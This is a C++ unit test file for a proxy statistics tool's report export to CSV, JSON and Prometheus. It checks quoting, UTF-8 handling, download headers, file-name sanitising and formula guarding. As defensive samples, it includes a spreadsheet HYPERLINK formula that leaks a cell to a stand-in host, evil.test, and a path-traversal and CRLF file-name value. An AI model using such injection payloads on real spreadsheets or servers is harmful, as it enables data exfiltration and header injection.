// Reports exported as CSV and JSON: the writers' rules on small reports,
// the fast tier against the plain rules, the headers of a download, the
// file name, and the pages that are never exported.
#include <gtest/gtest.h>

#include "common/http_date.h"

#include <string>
#include <vector>

#include "statwell/pages/page_output.h"
#include "statwell/report/render_report.h"
#include "statwell/report/report_export.h"
#include "statwell/tests/test_support.h"

namespace {

class Export : public FixedRunValues {};

// The export of the report body as a 200 reply, for the operation and
// format; gives the header block and the body apart.
void exported(const std::string &body, const char *operation, int format, std::string *head, std::string *text)
{
    PageRequest *request = new_request("h", 3128, operation, nullptr, nullptr, nullptr);
    request->format = format;
    std::string page = rendered_reply("HTTP/1.0 200 OK\r\n\r\n" + body, request);
    size_t blank = page.find("\r\n\r\n");
    ASSERT_NE(blank, std::string::npos) << page;
    *head = page.substr(0, blank + 2);
    *text = page.substr(blank + 4);
}

}  // namespace

TEST_F(Export, WritersFollowTheirFormats)
{
    using namespace std::string_literals;
    // A header row that widens a cell, a field with quotes and a comma, a
    // text line between two tables, a table without a header row.
    const std::string tables = "Title\na\t\tb\n\"x\",y\tz\ntext\r\n1\t2\n";
    struct Case {
        const char *tag;
        std::string body;
        int format;
        std::string expected;
    } cases[] = {
        {"CSV: CRLF, quoting, spans as empty fields, an empty line between tables", tables, format_csv,
         "a,,b\r\n\"\"\"x\"\",y\",z\r\n\r\n1,2\r\n"},
        {"JSON: parts in order, header rows apart", tables, format_json,
         "{\"report\":\"r\",\"parts\":[\n{\"text\":[\"Title\"]},\n"
         "{\"header\":[[\"a\",\"\",\"b\"],[\"\\\"x\\\",y\",\"z\"]],\"rows\":[]},\n{\"text\":[\"text\"]},\n"
         "{\"header\":[],\"rows\":[[\"1\",\"2\"]]}\n]}\n"},
        {"JSON: control bytes escaped, bad UTF-8 as U+FFFD, a NUL ends the text",
         "a\\\x01\xC3\xBC\xE2\x82x\xFF\xED\xA0\x80\0rest\n"s, format_json,
         "{\"report\":\"r\",\"parts\":[\n{\"text\":["
         "\"a\\\\\\u0001\xC3\xBC\xEF\xBF\xBDx\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD"
         "\xEF\xBF\xBD\"]}\n]}\n"},
        {"an empty report", "", format_json, "{\"report\":\"r\",\"parts\":[\n]}\n"},
        {"CSV of a report without tables is empty", "only\ntext\n", format_csv, ""},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.tag);
        std::string head, text;
        exported(c.body, "r", c.format, &head, &text);
        EXPECT_EQ(text, c.expected);
    }
}

// Cells that a spreadsheet would compute are made text in CSV alone, and
// bytes that are not UTF-8 become U+FFFD there as in JSON.
TEST_F(Export, CsvFieldsNeverStartAFormula)
{
    using namespace std::string_literals;
    struct Case {
        const char *cell;
        const char *csv;
    } cases[] = {
        {"=1+1", "'=1+1"},
        {"+1-1", "'+1-1"},  // numeric bytes alone, yet a formula
        {"-1+2", "'-1+2"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"=HYPERLINK(\"http://evil.test/?leak=\"&A2,\"Click\")", "\"'=HYPERLINK(\"\"http://evil.test/?leak=\"\"&A2,\"\"Click\"\")\""},
        {"-", "'-"},
        {"+", "'+"},
        {"-.5", "'-.5"},
        {"-1.", "'-1."},
        {"--1", "'--1"},
        {"-1.2.3", "'-1.2.3"},
        {"-3", "-3"},
        {"+7", "+7"},
        {"-0.25", "-0.25"},
        {"12.50", "12.50"},
        {"1-1", "1-1"},  // not at the start
        {"a=b", "a=b"},
        {"-\xC3\xBC\xFF", "'-\xC3\xBC\xEF\xBF\xBD"},
        {"x\xE2\x82", "x\xEF\xBF\xBD"},
        {"\xC0\xAF,", "\"\xEF\xBF\xBD\xEF\xBF\xBD,\""},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.cell);
        std::string head, text;
        // After a data row, so that the cell takes the fast tier where it can.
        exported("n\tv\n1\t2\nz\t"s + c.cell + "\n", "r", format_csv, &head, &text);
        EXPECT_EQ(text, "n,v\r\n1,2\r\nz,"s + c.csv + "\r\n");
        exported("1\t"s + c.cell + "\t1\n", "r", format_csv, &head, &text);
        EXPECT_EQ(text, "1,"s + c.csv + ",1\r\n");
    }
    std::string head, text;
    exported("=1+1\t+1-1\n", "r", format_json, &head, &text);
    EXPECT_EQ(text, "{\"report\":\"r\",\"parts\":[\n{\"header\":[[\"=1+1\",\"+1-1\"]],\"rows\":[]}\n]}\n")
        << "JSON stays exact";
}

// The report's numbers as Prometheus samples: which cells are samples,
// their labels, escaped, and a second series of the same labels told apart.
TEST_F(Export, PrometheusSamplesOfTheNumbers)
{
    using namespace std::string_literals;
    const std::string help = "# HELP statwell_report_value A number in a cell of the report's tables.\n"
                             "# TYPE statwell_report_value gauge\n";
    auto samples = [](unsigned int count) {
        return "# HELP statwell_report_samples The samples of statwell_report_value written.\n"
               "# TYPE statwell_report_samples gauge\nstatwell_report_samples " +
               std::to_string(count) + "\n";
    };
    const std::string value = "statwell_report_value{operation=\"r\",";
    struct Case {
        const char *tag;
        std::string body;
        std::string expected;
    } cases[] = {
        {"numbers, units, per cent; the first cell a label; no header row: column numbers",
         "  Cache  \n\nmem:\t12\t-0.5e3\t14.20 KB\t37.5%\t+7\n",
         value + "table=\"Cache\",row=\"mem\",column=\"2\"} 12\n" + value +
             "table=\"Cache\",row=\"mem\",column=\"3\"} -0.5e3\n" + value +
             "table=\"Cache\",row=\"mem\",column=\"4\",unit=\"KB\"} 14.20\n" + value +
             "table=\"Cache\",row=\"mem\",column=\"5\",unit=\"%\"} 37.5\n" + value +
             "table=\"Cache\",row=\"mem\",column=\"6\"} +7\n" + samples(5)},
        {"what is not a number, or has more after it",
         "x:\t+1-1\t1.\t.5\t1e\t1e123\t12 KB/s x\t12  KB\t5%%\t0x10\t1 2\t" + std::string(65, '9') + "\n",
         samples(0)},
        {"header rows joined over their columns, a span covering two",
         "Name\tTraffic\t\tTime\nhost\tin\tout\tms\na\t1\t2\t3\n",
         value + "table=\"\",row=\"a\",column=\"Traffic in\"} 1\n" + value +
             "table=\"\",row=\"a\",column=\"Traffic out\"} 2\n" + value +
             "table=\"\",row=\"a\",column=\"Time ms\"} 3\n" + samples(3)},
        {"escapes and U+FFFD in labels",
         "t\\\"q\"\xFF\na\\\"\xC3\xBC\xE2\x82:\t1\n",
         value + "table=\"t\\\\\\\"q\\\"\xEF\xBF\xBD\",row=\"a\\\\\\\"\xC3\xBC\xEF\xBF\xBD\",column=\"2\"} 1\n" +
             samples(1)},
        {"long texts cut at 128 bytes; labels that are the same once cut are one series",
         std::string(200, 'T') + "\n" + std::string(130, 'r') + "a:\t1\n" + std::string(130, 'r') + "b\t2\n",
         value + "table=\"" + std::string(128, 'T') + "\",row=\"" + std::string(128, 'r') + "\",column=\"2\"} 1\n" +
             value + "table=\"" + std::string(128, 'T') + "\",row=\"" + std::string(128, 'r') +
             "\",column=\"2\",index=\"2\"} 2\n" + samples(2)},
        {"the same labels twice: the second gets its place",
         "T\na:\t1\t2\na\t3\nT\na:\t4\n",
         value + "table=\"T\",row=\"a\",column=\"2\"} 1\n" + value + "table=\"T\",row=\"a\",column=\"3\"} 2\n" +
             value + "table=\"T\",row=\"a\",column=\"2\",index=\"3\"} 3\n" + value +
             "table=\"T\",row=\"a\",column=\"2\",index=\"4\"} 4\n" + samples(4)},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.tag);
        std::string head, text;
        exported(c.body, "r", format_prometheus, &head, &text);
        // After the report's samples, the scrape's own: the proxy read whole.
        size_t scrape = text.find("# HELP statwell_up ");
        ASSERT_NE(scrape, std::string::npos);
        EXPECT_NE(text.find("\nstatwell_up 1\n", scrape), std::string::npos);
        EXPECT_NE(text.find("\nstatwell_scrape_duration_seconds ", scrape), std::string::npos);
        text.resize(scrape);
        EXPECT_EQ(text, help + c.expected);
        EXPECT_EQ(head, "Status: 200 OK\r\nContent-Type: text/plain; version=0.0.4; charset=utf-8\r\n" + page_headers)
            << "metrics are no download";
    }
    std::string head, text;
    exported("a\tb\n", "menu", format_prometheus, &head, &text);
    text.resize(text.find("# HELP statwell_up "));
    EXPECT_EQ(text, help + samples(0)) << "the menu, asked for as metrics, is no page";
}

TEST_F(Export, DownloadHeadersNameTheFileAndTheCharset)
{
    std::string head, text;
    exported("a\tb\n", "info", format_csv, &head, &text);
    const std::string stem = "h_3128_info_" + std::string(format_iso_basic_time(static_cast<time_t>(start_time)));
    EXPECT_EQ(head, "Status: 200 OK\r\nContent-Type: text/csv; charset=utf-8\r\n"
                    "Content-Disposition: attachment; filename=\"" +
                        stem + ".csv\"\r\n" + page_headers);
    exported("a\tb\n", "info", format_json, &head, &text);
    EXPECT_NE(head.find("Content-Type: application/json; charset=utf-8\r\n"
                        "Content-Disposition: attachment; filename=\"" +
                        stem + ".json\"\r\n"),
              std::string::npos)
        << head;

    const std::string x64(64, 'x'), x100(100, 'x');
    struct Case {
        const char *host;
        int port;
        std::string operation;
        long long when;
        std::string name;
    } names[] = {
        {"proxy1", 3128, "storedir", 0, "proxy1_3128_storedir_19700101T000000Z.csv"},
        {"127.0.0.1", 0, "info", 1798963200, "127.0.0.1_3128_info_20270103T080000Z.csv"},
        {"[::1]", 8080, "", 86399, "___1__8080_report_19700101T235959Z.csv"},
        {".hidden", 3128, "../etc/x y\"\r\n", 0, "_hidden_3128__._etc_x_y____19700101T000000Z.csv"},
        {"h", 1, "a.b-c_d", 0, "h_1_a.b-c_d_19700101T000000Z.csv"},
        {"h\xC3\xBC", 1, "\xC3\xBC", 0, "h___1____19700101T000000Z.csv"},
        {x100.c_str(), 1, x100, 0, x64 + "_1_" + x64 + "_19700101T000000Z.csv"},
    };
    for (const Case &c : names) {
        SCOPED_TRACE(c.name);
        PageRequest *request = new_request(c.host, c.port, c.operation.c_str(), nullptr, nullptr, nullptr);
        char name[256];
        report_export_file_name(name, sizeof name, request, c.when, "csv");
        EXPECT_EQ(std::string(name), c.name);
    }
    // A buffer too small for the name cuts it, and never overruns.
    char small[8];
    report_export_file_name(small, sizeof small, new_request("abcdefghij", 1, "x", 0, 0, 0), 0, "csv");
    EXPECT_STREQ(small, "abcdefg");
}

TEST_F(Export, MenuAndPassedThroughRepliesStayAsTheyAre)
{
    PageRequest *menu = new_request("h", 3128, "menu", nullptr, nullptr, nullptr);
    menu->format = format_csv;
    std::string page = rendered_reply("HTTP/1.0 200 OK\r\n\r\n info\tGeneral\t\n", menu);
    EXPECT_NE(page.find("Content-Type: text/html; charset=utf-8\r\n"), std::string::npos);
    EXPECT_NE(page.find("<LI type=\"disk\">"), std::string::npos);
    PageRequest *missing = new_request("h", 3128, "info", nullptr, nullptr, nullptr);
    missing->format = format_json;
    EXPECT_EQ(rendered_reply("HTTP/1.0 404 Not Found\r\nContent-Type: text/plain\r\n\r\nno\n", missing),
              "Status: 404 Not Found\r\n" + sandbox + "Content-Type: text/plain\r\n\r\nno\n");
}

namespace {

using ExportLine = size_t (*const ExportWriter::*)(ExportRun *, const char *, size_t);

// The export of text through the writer, each line taken by export_line
// from a view of the bytes from its start (at most one line buffer's
// worth, terminated) and followed by "|" and the length it took.
std::string export_walk(ExportLine export_line, const ExportWriter *writer, const std::string &text)
{
    std::string out;
    ExportRun run;
    page_output.used = 0;
    writer->start(&run, "r");
    size_t at = 0;
    while (at < text.size()) {
        std::string view = text.substr(at, reply_line_size - 1);
        size_t taken = (writer->*export_line)(&run, view.c_str(), view.size());
        out.append(page_output.buffer, page_output.used);
        page_output.used = 0;
        out += "|" + std::to_string(taken) + "\n";
        if (taken == 0 || taken > view.size())
            return out + "(line length " + std::to_string(taken) + " out of the view)";
        at += taken;
    }
    writer->end(&run);
    out.append(page_output.buffer, page_output.used);
    page_output.used = 0;
    return out;
}

// Whether both writers give the same bytes for the row by the fast tier
// and by the plain rules: first in a report, after a data row, after a
// header row that lets the next row be one too, and before a probe row
// that shows the table's state it left and a text line that makes a
// short row's view as wide as the masks. A disagreement is a failure that
// shows where the exports part, kept short.
bool exports_agree(const std::string &row)
{
    static const std::string befores[] = {"", "x:\t1\n", "a\t\tb\n"};
    for (const ExportWriter *writer : {&csv_writer, &json_writer, &prometheus_writer})
        for (const std::string &before : befores) {
            std::string text = before + row + "c\td\n" + std::string(80, 'z') + "\n";
            std::string fast = export_walk(&ExportWriter::line, writer, text);
            std::string plain = export_walk(&ExportWriter::line_plain, writer, text);
            if (fast == plain)
                continue;
            ADD_FAILURE() << writer->extension << " row " << testing::PrintToString(row.substr(0, 100)) << " of "
                          << row.size() << " after " << testing::PrintToString(before) << ": exports part "
                          << where_tiers_part(fast, plain);
            return false;
        }
    return true;
}

// The page's output buffer is read back and never written out.
class ExportTiers : public testing::Test {
protected:
    void SetUp() override
    {
        (void)captured_output([] { page_output_flush(); });
        page_output.write_size = page_output_largest_write;
    }
};

}  // namespace

TEST_F(ExportTiers, FastTierAgreesWithThePlainRules)
{
    using namespace std::string_literals;
    const std::vector<std::string> patterns = {
        "12\t3.5\t-6\t+7\t10/20\t",                // numbers
        "obj1.001\t123\tab,c\t",                   // text beside numbers; a comma is quoted in CSV
        "obj1.001\t123\t4.5\tk/v:\t",             // nothing asked: a row put whole
        "=1\t@a\tb=\t-x\t",                       // formulas guarded in CSV
        "a\\b\tc\x01\t\x7f\t",                    // escaped in JSON, in a row without a quote
        "a\t\tb\t\t\t1\t",                         // runs of tabs widen
        " a \t\r b\v\t\f\t 12 \t \t",              // white space trimmed, blank-only cells
        "\"q\"\tb\\s\t\x01\x1f\t'&<\t",            // quoted in CSV, escaped in JSON
        "\xC3\xBC\t\xE2\x82\t\xFF\xED\xA0\x80\t",  // UTF-8, whole and broken
        "k:\t\tv\t",                               // a colon makes a data row
        "a\0b\tc\t"s,                              // a NUL ends the row
        "\ttext\t",                                // a text line
    };
    // Random rows of the bytes that matter, up to past the masks' width.
    const std::string alphabet = "ab1.+-,/: \t\t\t\t\r\v\f&<>\"'\\\x01\x80\xC3\xBC\xff";
    for_each_tier_row(patterns, alphabet, 20, 2000, exports_agree);
}
